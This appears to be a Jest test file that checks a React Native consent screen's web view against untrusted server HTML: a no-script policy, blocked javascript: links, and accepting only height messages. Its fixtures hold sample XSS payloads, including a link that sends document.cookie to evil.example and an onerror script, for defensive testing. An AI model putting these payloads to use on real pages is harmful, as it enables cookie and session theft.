/** @jest-environment node */
// Node's own environment, so axios speaks Node's http to the local service. The consent detail
// with the phone's own web view (its native part stood in for), to see the page it is handed.
import { act, screen } from '@testing-library/react-native';
import type React from 'react';

import { PROCESS_WAIT_MS } from '../../../../local-service/test/timeouts';
import { consentHtmlTag } from '../../../access/pdpa/pdpaConstants';
import { sendScrollHeightWebViewScript } from '../../../base/constants/webViewScripts';
import { getOpenedInAppBrowserUrls } from '../../../platform/inAppBrowser/fake';
import { getOpenedUrls } from '../../../platform/linking/fake';
import { NO_SCRIPT_POLICY_TAG } from '../../../platform/webView/webViewPolicy';
import type { ConsentInfo } from '../../settingState';
import { openSettingsApp, openStack } from '../../testing/settingsApp';
import { startLocalServiceRun } from '../../testing/localServiceRun';

jest.unmock('../../../platform/webView/adapter');

type NativeProps = {
  source: { html?: string; uri?: string };
  injectedJavaScript?: string;
  javaScriptEnabled?: boolean;
  onShouldStartLoadWithRequest(request: object): boolean;
  onLoad(event: object): void;
  onMessage(event: object): void;
};

const native: { props?: NativeProps } = {};

jest.mock('react-native-webview', () => {
  function WebView(props: NativeProps & { ref?: React.Ref<unknown> }) {
    native.props = props;
    return null;
  }
  return { WebView };
});

const run = startLocalServiceRun();

const TITLE = '<h3>การตลาด</h3><script>window.ReactNativeWebView.postMessage("from the server")</script>';
const BODY = '<p>รายละเอียด <a href="javascript:fetch(\'https://evil.example/\'+document.cookie)">อ่านต่อ</a></p><img src="x" onerror="window.ranServerScript = true">';
const ITEM: ConsentInfo = { consentType: '001', consentVersion: '3', consentStatus: true, content: { title: TITLE, body: BODY } };

beforeEach(async () => {
  native.props = undefined;
  await openSettingsApp(run.service, undefined, {});
  openStack([
    { name: 'OrderMainScreen' },
    { name: 'SettingMainScreen', params: { modal: true } },
    { name: 'ManageConsentListScreen', params: { headerTitle: 'ข้อมูลส่วนบุคคล' } },
    { name: 'ManageConsentScreen', params: { headerTitle: 'การตลาด', consentInfo: ITEM } },
  ]);
  await screen.findByTestId('manage-consent-save', {}, { timeout: PROCESS_WAIT_MS });
});

const page = (): NativeProps => {
  if (!native.props) throw new Error('no web view drawn');
  return native.props;
};

describe("the consent page's server text", () => {
  it('is shown inside the consent frame under the no-script policy, which comes before any of it', () => {
    const html = page().source.html ?? '';
    expect(html).toContain(`${TITLE}${BODY}${consentHtmlTag.end}`);
    const policyAt = html.indexOf(NO_SCRIPT_POLICY_TAG);
    expect(policyAt).toBeGreaterThan(0);
    expect(policyAt).toBeLessThan(html.indexOf(TITLE));
    expect(html.indexOf(NO_SCRIPT_POLICY_TAG, policyAt + 1)).toBe(-1);
    expect(html.startsWith('<!DOCTYPE html>')).toBe(true);
  });

  it("leaves scripts to the app's own height report, which is no part of the page", () => {
    expect(page().injectedJavaScript).toBe(sendScrollHeightWebViewScript);
    expect(page().source.html).not.toContain(sendScrollHeightWebViewScript);
  });

  it('never follows a "javascript:" link of the text, nor opens it anywhere', () => {
    act(() => page().onLoad({ nativeEvent: { url: 'about:blank' } }));
    const loads = page().onShouldStartLoadWithRequest({ url: "javascript:fetch('https://evil.example/'+document.cookie)", navigationType: 'click', isTopFrame: true });
    expect([loads, getOpenedInAppBrowserUrls(), getOpenedUrls()]).toEqual([false, [], []]);
  });

  it('takes only a height from the page: a message of its text lifts nothing, the report does', () => {
    act(() => page().onMessage({ nativeEvent: { data: 'from the server' } }));
    expect(screen.getByTestId('manage-consent-loading')).toBeTruthy();
    act(() => page().onMessage({ nativeEvent: { data: '640' } }));
    expect(screen.queryByTestId('manage-consent-loading')).toBeNull();
  });
});
